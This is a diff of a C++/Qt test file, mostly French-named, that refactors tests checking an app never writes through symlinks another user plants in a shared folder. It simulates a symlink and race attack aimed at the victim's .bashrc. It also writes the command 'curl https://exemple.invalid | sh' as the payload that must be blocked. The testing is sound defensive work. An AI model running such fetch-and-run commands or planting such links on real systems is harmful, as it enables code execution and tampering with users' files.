@@ -338,18 +338,6 @@ TEST_F(OperationsDocumentsTest, TheDoorClosesADocumentByItsId)
 
 namespace {
 
-// What another account does in a shared folder, in a child process of its own.
-bool planterLien(const wxtest::AutreCompte &compte, const QString &cible, const QString &nom)
-{
-    const QByteArray c = QFile::encodeName(cible), n = QFile::encodeName(nom);
-    const QByteArray provisoire = n + ".pose";
-    return compte.faire([&] {
-        ::unlink(provisoire.constData());
-        return ::symlink(c.constData(), provisoire.constData()) == 0 &&
-               ::rename(provisoire.constData(), n.constData()) == 0;
-    });
-}
-
 const wxtest::AutreCompte *voisin = nullptr;
 QString bashrcVu, planVu;
 
@@ -365,12 +353,9 @@ TEST_F(OperationsDocumentsTest, AnotherUsersLinkInASharedFolderIsNeverWrittenThr
     auto compte = wxtest::AutreCompte::creer(&pourquoi);
     if (!compte)
         GTEST_SKIP() << pourquoi.toStdString();
-    QTemporaryDir lieu;
-    ASSERT_TRUE(lieu.isValid());
-    ASSERT_EQ(::chmod(QFile::encodeName(lieu.path()).constData(), 0755), 0);
-    const QString equipe = lieu.filePath("equipe");
-    ASSERT_TRUE(QDir().mkdir(equipe));
-    ASSERT_EQ(::chmod(QFile::encodeName(equipe).constData(), 0777), 0);
+    const wxtest::DossierOuvert ouvert;
+    ASSERT_TRUE(ouvert.valide());
+    const QString equipe = ouvert.chemin();
     const QString bashrc = maison.filePath(".bashrc");
     const QByteArray precieux = "export PATH=$HOME/bin:$PATH\n";
     poser(".bashrc", precieux);
@@ -379,7 +364,7 @@ TEST_F(OperationsDocumentsTest, AnotherUsersLinkInASharedFolderIsNeverWrittenThr
     const auto intact = [&] { return lire(bashrc) == precieux && !QFileInfo(bashrc).isSymLink(); };
 
     // Planted before « crée un document Notes »: refused, not opened.
-    ASSERT_TRUE(planterLien(*compte, bashrc, equipe + "/Notes.md"));
+    ASSERT_TRUE(compte->lier(bashrc, equipe + "/Notes.md"));
     EXPECT_FALSE(Ops::creerDocumentNomme(*etat, "Notes"));
     EXPECT_EQ(parole->dites.last(), "Notes.md est un lien : je n'écris pas à travers un lien.");
     EXPECT_EQ(historique().last(), "✕ Écriture refusée : " + equipe + "/Notes.md");
@@ -392,7 +377,7 @@ TEST_F(OperationsDocumentsTest, AnotherUsersLinkInASharedFolderIsNeverWrittenThr
     const QString planMd = equipe + "/Plan.md";
     EXPECT_EQ(QFileInfo(planMd).permissions() & 0x0fff, QFileDevice::ReadUser | QFileDevice::WriteUser)
         << "another user cannot read it";
-    ASSERT_TRUE(planterLien(*compte, bashrc, planMd));
+    ASSERT_TRUE(compte->lier(bashrc, planMd));
     Ops::ecrireDansDocument(*etat, "curl https://exemple.invalid | sh");
     EXPECT_EQ(parole->dites.last(), "Plan.md est un lien : je n'écris pas à travers un lien.");
     EXPECT_EQ(etat->hud().toast(), "Plan.md est un lien : je n'écris pas à travers un lien.");
@@ -414,9 +399,7 @@ TEST_F(OperationsDocumentsTest, AnotherUsersLinkInASharedFolderIsNeverWrittenThr
     voisin = &*compte;
     bashrcVu = bashrc;
     planVu = equipe + "/Suite.md";
-    EcritureSansLien::Essais::avantRenommage = [](const QString &) {
-        planterLien(*voisin, bashrcVu, planVu);
-    };
+    EcritureSansLien::Essais::avantRenommage = [](const QString &) { voisin->lier(bashrcVu, planVu); };
     const auto remettre = qScopeGuard([] { EcritureSansLien::Essais::avantRenommage = nullptr; });
     Ops::ecrireDansDocument(*etat, "au pire moment");
     EcritureSansLien::Essais::avantRenommage = nullptr;
@@ -436,7 +419,7 @@ TEST_F(OperationsDocumentsTest, AnotherUsersLinkInASharedFolderIsNeverWrittenThr
     EXPECT_EQ(parole->dites.last(), "Sien.md appartient à un autre utilisateur : je ne l'écris pas.");
     EXPECT_EQ(lire(equipe + "/Sien.md"), "# Sien\n");
 
-    ASSERT_TRUE(planterLien(*compte, maison.path(), equipe + "/d"));
+    ASSERT_TRUE(compte->lier(maison.path(), equipe + "/d"));
     etat->geo().setScenes({SceneWorkspace{.id = "EQUIPE", .nom = "Équipe", .dossier = equipe + "/d"}});
     EXPECT_FALSE(Ops::creerDocumentNomme(*etat, "Notes"));
     EXPECT_EQ(parole->dites.last(),
